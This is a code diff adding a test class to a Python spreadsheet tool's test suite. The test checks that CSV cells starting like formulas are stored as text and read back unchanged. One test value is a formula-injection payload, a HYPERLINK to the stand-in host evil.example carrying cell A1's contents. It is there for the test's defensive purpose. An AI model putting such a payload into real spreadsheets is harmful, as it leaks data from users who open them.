@@ -19,6 +19,7 @@ from _repo import REPO, scratch, write
 
 import openpyxl
 from mopalu import sheettool
+from mopalu.sheets import csv_safe
 from mopalu.sheettool import SheetError
 
 SCRIPT = os.path.join(REPO, "resources", "sheet-tool", "sheet_ops.py")
@@ -413,6 +414,24 @@ def save(folder, path, sheet, ops):
     answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
     assert answer.get("success"), answer
     return answer
+
+
+class CsvSafety(unittest.TestCase):
+    def test_cells_that_start_like_formulas_are_text_in_libreoffice_and_read_back_as_written(self):
+        folder = scratch(self)
+        evil = '=HYPERLINK("http://evil.example/?x="&A1,"点我")'
+        cells = [evil, "+1+1", "-2+3", "@SUM(A1)", "\r=1", "=1", "-5", "+3.5", "-", "普通"]
+        value = {"replace": True, "sheets": [{"name": "s", "headers": ["值"], "rows": [[c] for c in cells]}]}
+        path = os.path.join(folder, "out.csv")
+        answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
+        self.assertTrue(answer["success"], answer)
+        self.assertEqual([r[0] for r in sheettool.preview(path, "-", 50)["rows"]], [-5 if c == "-5" else c for c in cells])
+        self.assertEqual(csv_safe("\t=1"), "'\t=1")
+        soffice(folder, "--infilter=CSV:44,34,76", "--convert-to", "xlsx", path)
+        ws = openpyxl.load_workbook(os.path.join(folder, "out.xlsx")).active
+        got = [(c.value, c.data_type) for (c,) in ws.iter_rows(min_row=2, max_col=1)]
+        self.assertEqual([t for _, t in got], ["s"] * 6 + ["n", "n", "s", "s"])
+        self.assertEqual([v for v, _ in got][6:8], [-5, 3.5])
 
 
 class RoundTrip(unittest.TestCase):
